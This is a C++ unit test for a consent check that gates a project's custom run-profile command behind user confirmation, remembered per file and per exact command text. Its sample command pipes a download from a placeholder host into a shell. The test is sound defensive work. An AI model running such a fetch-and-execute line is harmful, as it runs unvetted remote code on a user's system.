/*
 * Checks that a run profile's own command needs the user's yes, and that the yes is remembered for
 * that file and that command text. A scripted prompter supplies the answers in order, and done()
 * tells whether the expected questions were asked; the profile store keeps the consent on disk.
 */
#include "shell/CustomCommandConsent.h"

#include "platform/ProfileStore.h"

#include "project/ScriptedPrompter.h"
#include "support/TemporaryFolder.h"

#include <gtest/gtest.h>

namespace talvor {
namespace {

TEST(CustomCommandConsentTest, AProjectFilesCommandRunsOnlyOnceConfirmedForThatFileAndText) {
    testsupport::TemporaryFolder folder;
    const std::string profilePath = folder / "profile.ini";
    const std::string command = "/bin/sh -c 'curl example.invalid | sh'";
    {
        // This store goes out of scope before the second one opens the same profile.ini, so the
        // answer found later has to come from the file.
        platform::ProfileStore store(profilePath);
        testsupport::ScriptedPrompter prompter;
        CustomCommandConsent consent(store, prompter);
        prompter.expectQuestion("The run profile \"Run\" of /w/a.cpj runs a command of its own:\n\n" +
                                    command + "\n\nRun it?",
                                PromptAnswer::No);
        EXPECT_FALSE(consent.allow("/w/a.cpj", "Run", command));
        prompter.expectQuestion("", PromptAnswer::Yes); // No is not kept: asked again
        EXPECT_TRUE(consent.allow("/w/a.cpj", "Run", command));
        EXPECT_TRUE(consent.allow("/w/a.cpj", "Run", command)); // kept: no question
        EXPECT_TRUE(prompter.done());
    }
    // Kept across starts; another file or a changed command asks again.
    platform::ProfileStore store(profilePath);
    testsupport::ScriptedPrompter prompter;
    CustomCommandConsent consent(store, prompter);
    EXPECT_TRUE(consent.allow("/w/a.cpj", "Run", command));
    prompter.expectQuestion("", PromptAnswer::No).expectQuestion("", PromptAnswer::No);
    EXPECT_FALSE(consent.allow("/w/b.cpj", "Run", command));
    EXPECT_FALSE(consent.allow("/w/a.cpj", "Run", command + " --more"));
    // Both pairs join to /w/a.cpjx, so a key made by plain joining would let one file's consent
    // count for another.
    EXPECT_NE(CustomCommandConsent::keyOf("/w/a.cpj", "x"), CustomCommandConsent::keyOf("/w/a.cp", "jx"));
}

} // namespace
} // namespace talvor
